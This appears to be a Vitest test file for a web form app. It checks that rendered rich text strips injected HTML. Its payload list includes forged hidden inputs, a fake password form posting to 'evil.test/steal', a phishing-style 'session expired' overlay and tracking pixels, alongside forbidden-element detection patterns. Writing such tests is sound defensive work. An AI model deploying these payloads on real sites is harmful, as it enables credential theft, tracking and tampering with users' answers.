// @vitest-environment jsdom
// Markup from a definition or a reply may show text and allowed pictures,
// nothing else: these payloads go through every place rich text is shown.
import { describe, expect, it } from 'vitest';
import { collectAnswerPairs, encodeAnswers } from './answers';
import { normaliseForm } from './definition';
import { evaluateForm } from './evaluation';
import { renderForm } from './render/render-form';
import { renderedAnswers } from './rendered-answers';
import { firstRequiredFailure } from './required-checks';
import { renderRichText } from './rich-text';
import { refreshWarning } from './warnings-screen';

/**
 * Each pair is a label and its markup. The names and keys inside repeat those of the form built
 * further down: `item_0_0` is its text item, `0_1` its radio, `item_0_4` its select and `item_0_5`
 * its anonymous box. Moving items there would leave these payloads colliding with nothing, and the
 * test would prove less.
 */
const PAYLOADS: [string, string][] = [
  ['a hidden answer', '<input type="hidden" name="item_0_0" value="forged">'],
  [
    'duplicate answer fields',
    '<input name="item_0_1" value="x"><select name="item_0_4"><option selected value="1">1</option></select><textarea name="item_0_0">t</textarea><output name="item_0_0">o</output><datalist id="d"><option value="v"></option></datalist>',
  ],
  [
    'a forged anonymous box',
    '<input type="checkbox" data-anon name="item_0_5" checked><label for="item_0_5">sí</label>',
  ],
  [
    'elements with the warning attribute',
    '<div data-warning="0_1">RECHAZADA</div><span data-warning hidden="false"></span>',
  ],
  [
    'boxes passing a required check',
    '<input type="checkbox" data-key="0_2" name="item_0_2" checked><input type="radio" data-key="0_1" data-opt="0" checked><button data-validate="0_0">v</button>',
  ],
  ['a style element', '<style>#send-form{display:none} body{background:red}</style>texto'],
  [
    'a form of its own',
    '<form action="https://evil.test/steal" method="post"><fieldset><input name="password" type="password"><button formaction="https://evil.test/">Entrar</button></fieldset></form>',
  ],
  [
    'a full-screen overlay',
    '<div style="position:fixed;inset:0;z-index:99999;background:white;width:100vw" class="loader-overlay" id="send-form">Sesión caducada</div><dialog open>x</dialog><div popover="manual">y</div>',
  ],
  [
    'tracking pictures',
    '<img src="https://tracker.test/p.gif?u=1" alt="logo"><img src="//tracker.test/q.gif"><img src="pixel.gif"><img src="http://127.0.0.1:8787/ok.png" srcset="https://tracker.test/a.gif 1x"><picture><source srcset="https://tracker.test/b.gif"></picture><svg><image href="https://tracker.test/c.gif"></image><feImage href="https://tracker.test/g.gif"></feImage></svg><table background="https://tracker.test/d.gif"><tr><td>t</td></tr></table><span style="background-image:url(https://tracker.test/e.gif);color:red">c</span><video poster="https://tracker.test/f.gif" src="https://tracker.test/v.mp4"></video><audio src="https://tracker.test/a.mp3"></audio>',
  ],
  [
    'names the page knows',
    '<a id="form-root" name="x" class="btn" data-form-id="9" href="https://a.test/">a</a><b data-key="0_0">b</b>',
  ],
];

/**
 * Elements that could hold an answer, send something, restyle the page or load a resource. Plain
 * pictures are missing on purpose, since they are allowed and judged by their address instead.
 */
const FORBIDDEN_ELEMENTS =
  'input, select, textarea, button, option, optgroup, datalist, output, form, fieldset, label, style, dialog, picture, source, video, audio, track, image, feimage';
/**
 * Anchored at both ends, so only whole names match, and `data-.*` takes in every data attribute,
 * such as `data-key` or `data-warning`. The style attribute is absent because its value is
 * examined separately.
 */
const FORBIDDEN_ATTRIBUTE = /^(?:id|name|class|for|form|formaction|popover|srcset|background|poster|data-.*)$/i;
/**
 * The slash that closes each host matters: without it, a longer host name or port that merely
 * begins the same way would match too.
 */
const ALLOWED_PICTURE = /^(?:data:|http:\/\/127\.0\.0\.1:8787\/|https:\/\/pictures\.tallyport\.test\/)/;

/** What rich text rendered into `host` holds, checked against what it may carry. */
function expectHarmless(host: Element): void {
  // Compares the markup rather than the element, so a failing test prints what got through; the
  // fallback turns "nothing found" into the null expected.
  expect(host.querySelector(FORBIDDEN_ELEMENTS)?.outerHTML ?? null).toBeNull();
  // Visits descendants only. The host belongs to the screen and may carry a class or data
  // attribute of its own.
  for (const element of host.querySelectorAll('*')) {
    for (const { name, value } of element.attributes) {
      expect(FORBIDDEN_ATTRIBUTE.test(name) ? `${element.tagName} ${name}` : null).toBeNull();
      // Inline style may survive for harmless uses such as `color:red`, but not to move, size or
      // hide things or to fetch a picture.
      if (name === 'style') expect(value).not.toMatch(/position|inset|z-index|width|url|display/i);
    }
  }
  // Reads the attribute as written, because the `src` property would resolve a relative address
  // against the page and hide that it was relative.
  for (const picture of host.querySelectorAll('img')) expect(picture.getAttribute('src')).toMatch(ALLOWED_PICTURE);
}

// Where the screens put rich text: each host as its screen builds it.
const SCREEN_HOSTS: [string, () => Element][] = [
  ['the catalogue form title', () => document.createElement('button').appendChild(document.createElement('span'))],
  ['the form title', () => document.createElement('h1')],
  ['the company name', () => document.createElement('p')],
  ['the validation reply', () => document.createElement('div')],
  ['the result message', () => document.createElement('div')],
];

describe.each(PAYLOADS)('%s', (_label, payload) => {
  it.each(SCREEN_HOSTS)('in %s shows nothing but text and allowed pictures', (_path, host) => {
    // The table holds functions, so each case gets a fresh element and nothing is left over from
    // another payload.
    const element = host();
    renderRichText(element, `antes ${payload} después`);
    expectHarmless(element);
    // The word stands after the payload, so finding it shows that removing an element did not
    // swallow the text that follows.
    expect(element.textContent).toContain('después');
  });

  // Runs the same form twice, once with the payload in its texts and once with a plain `x`, and
  // expects equal results. No answer string has to be spelled out here, and any influence of the
  // markup shows up as a difference.
  it('in every part of a form takes no part in its answers, anonymity, evaluation or checks', () => {
    // Places the given text in titles, descriptions, option values, warning messages and the read
    // item, so each kind of text the form shows is covered in one rendering.
    const definition = (rich: string) =>
      normaliseForm({
        formGroups: [
          {
            groupTitle: `Grupo ${rich}`,
            groupDescription: rich,
            groupItems: [
              { itemType: 'text', itemTitle: `Nombre ${rich}`, itemRequired: true, itemDescription: rich },
              {
                itemType: 'radio',
                itemTitle: rich,
                itemOther: true,
                itemValues: [
                  { value: `Malo ${rich}`, reject: 1, message: `Revisar ${rich}` },
                  { value: rich, reject: 0 },
                ],
              },
              { itemType: 'checkbox', itemTitle: rich, itemRequired: true },
              { itemType: 'multicheckbox', itemTitle: rich, itemValues: [{ value: rich, reject: 1, message: rich }] },
              { itemType: 'select', itemTitle: rich, itemRequired: true, itemValues: [{ value: rich }] },
              { itemType: 'checkbox', itemTitle: `Anónimo ${rich}`, itemAnon: true, itemDescription: rich },
              { itemType: 'read', itemTitle: rich, itemMessage: rich },
              { itemType: 'text', itemTitle: rich, itemWebservice: { url: 'http://127.0.0.1:9/v' } },
            ],
          },
        ],
      });
    const outcome = (rich: string) => {
      const form = definition(rich);
      const rendered = renderForm(form, {
        doc: document,
        t: (t) => t,
        manufacturer: '',
      });
      // Replaces the body left by the previous call, so the document-wide searches and the input
      // count below see one form only.
      document.body.replaceChildren(rendered.body);
      // A rejecting option chosen and then left again shows, then hides, its message.
      const radio = rendered.controls.byKey('0_1')!;
      // Setting `checked` fires no change event, so refreshWarning is called by hand, as the
      // change handler would do.
      radio.options[0]!.checked = true;
      refreshWarning(radio, radio.options[0]!);
      // Has to come before the next option is chosen, while the rejecting option's message is
      // still filled in.
      expectHarmless(radio.warning!);
      radio.options[1]!.checked = true;
      refreshWarning(radio, radio.options[1]!);
      const { controls } = rendered;
      for (const control of document.body.querySelectorAll('input, select, textarea, button')) {
        // Controls made by the renderer have an owner in the form's controls. One that came from
        // the payload would have none, and its markup would be printed by the failure.
        expect(controls.ownerOf(control) ? null : control.outerHTML).toBeNull();
      }
      for (const host of document.querySelectorAll(
        '.form-item__title, .form-item__description, .choice label, .form-group__title, .form-group__description, .read-message',
      )) {
        expectHarmless(host);
      }
      // Gathers what a submission depends on. The input count is included because a stray field
      // could leave the answers equal and still be on the page.
      return {
        form: encodeAnswers(collectAnswerPairs(controls)),
        anon: controls.anonBox?.checked ?? false,
        evaluation: evaluateForm(controls).evaluationResult,
        required: firstRequiredFailure(
          form,
          renderedAnswers(controls, { takenPhotos: () => 0, takenDocuments: () => 0 }),
        )?.message,
        inputs: document.body.querySelectorAll('input, select, textarea').length,
      };
    };
    expect(outcome(payload)).toEqual(outcome('x'));
  });
});
